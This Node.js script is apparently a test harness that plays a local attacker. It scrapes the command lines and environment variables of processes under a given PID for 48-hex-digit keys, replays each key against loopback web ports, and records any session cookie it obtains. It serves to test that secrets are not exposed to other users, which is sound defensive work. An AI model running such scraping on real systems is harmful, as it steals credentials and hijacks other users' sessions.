'use strict';
// A local attacker, run as another user: polls the command line and environment of every
// process descending from ROOT_PID for anything shaped like a key (48 hexadecimal digits) and
// spends each one at once on the index page of every loopback port it can learn of (ports named
// on those command lines, listening sockets that appear while it runs, and any given). It stops on
// SIGTERM and prints what it got as one JSON line, after a first line "watching" once its first
// look is taken (ROOT_PID may be its caller's own, so that processes started later are seen from
// their first instant).
//
//   node proc-attacker.js ROOT_PID [PORT...]
const fs = require('node:fs');
const http = require('node:http');

const rootPid = Number(process.argv[2]);
const givenPorts = process.argv.slice(3).map(Number);
const KEY = /[0-9a-f]{48}/g;

const seen = { polls: 0, processes: new Set(), commandLines: 0, environments: 0, environmentsRefused: 0 };
const candidates = new Set();
const stolen = [];
const tried = new Set();
const ports = new Set(givenPorts);
const portsAtStart = listeningPorts();

function read(file) {
  try {
    return fs.readFileSync(file, 'latin1');
  } catch (err) {
    return err.code === 'EACCES' || err.code === 'EPERM' ? null : undefined;
  }
}

// 127.0.0.1 ports in LISTEN state, from the table every user can read.
function listeningPorts() {
  const out = new Set();
  const table = read('/proc/net/tcp') || '';
  for (const line of table.split('\n').slice(1)) {
    const f = line.trim().split(/\s+/);
    if (f.length > 3 && f[3] === '0A' && f[1].startsWith('0100007F:')) out.add(parseInt(f[1].split(':')[1], 16));
  }
  return out;
}

function parentOf(pid) {
  const stat = read(`/proc/${pid}/stat`);
  if (!stat) return 0;
  return Number(stat.slice(stat.lastIndexOf(')') + 2).split(' ')[1]);
}

function descends(pid) {
  for (let p = pid, hops = 0; p > 1 && hops < 64; p = parentOf(p), hops++) if (p === rootPid) return true;
  return false;
}

function spend(key, port) {
  return new Promise((resolve) => {
    const req = http.get({ host: '127.0.0.1', port, path: `/?k=${key}`, headers: { host: `127.0.0.1:${port}` }, timeout: 2000 }, (res) => {
      const cookie = (res.headers['set-cookie'] || []).find((c) => c.startsWith('om='));
      res.resume();
      resolve(cookie ? cookie.split(';')[0].slice(3) : null);
    });
    req.on('error', () => resolve(null));
    req.on('timeout', () => req.destroy());
  });
}

async function tryAll() {
  for (const key of candidates) {
    for (const port of ports) {
      if (tried.has(key + port)) continue;
      tried.add(key + port);
      const access = await spend(key, port);
      if (access) stolen.push({ port, accessKey: access });
    }
  }
}

function look(text) {
  for (const m of text.matchAll(KEY)) candidates.add(m[0]);
  for (const m of text.matchAll(/127\.0\.0\.1:(\d+)/g)) ports.add(Number(m[1]));
}

let running = true;
async function poll() {
  while (running) {
    seen.polls++;
    for (const name of fs.readdirSync('/proc')) {
      const pid = Number(name);
      if (!pid || pid === process.pid || !descends(pid)) continue;
      seen.processes.add(pid);
      const cmdline = read(`/proc/${pid}/cmdline`);
      if (cmdline) {
        seen.commandLines++;
        look(cmdline);
      }
      const environ = read(`/proc/${pid}/environ`);
      if (environ === null) seen.environmentsRefused++;
      else if (environ) {
        seen.environments++;
        look(environ);
      }
    }
    for (const port of listeningPorts()) if (!portsAtStart.has(port)) ports.add(port);
    await tryAll();
    if (seen.polls === 1) process.stdout.write('watching\n');
    await new Promise((r) => setTimeout(r, 2));
  }
}

process.on('SIGTERM', () => {
  running = false;
});
// A test that timed out never sends SIGTERM: the watcher must not poll on for ever after it.
setTimeout(() => { running = false; }, 150000).unref();
poll().then(() => {
  process.stdout.write(JSON.stringify({
    uid: process.getuid(),
    polls: seen.polls,
    processes: seen.processes.size,
    commandLines: seen.commandLines,
    environments: seen.environments,
    environmentsRefused: seen.environmentsRefused,
    candidates: [...candidates],
    ports: [...ports],
    stolen,
  }) + '\n');
});
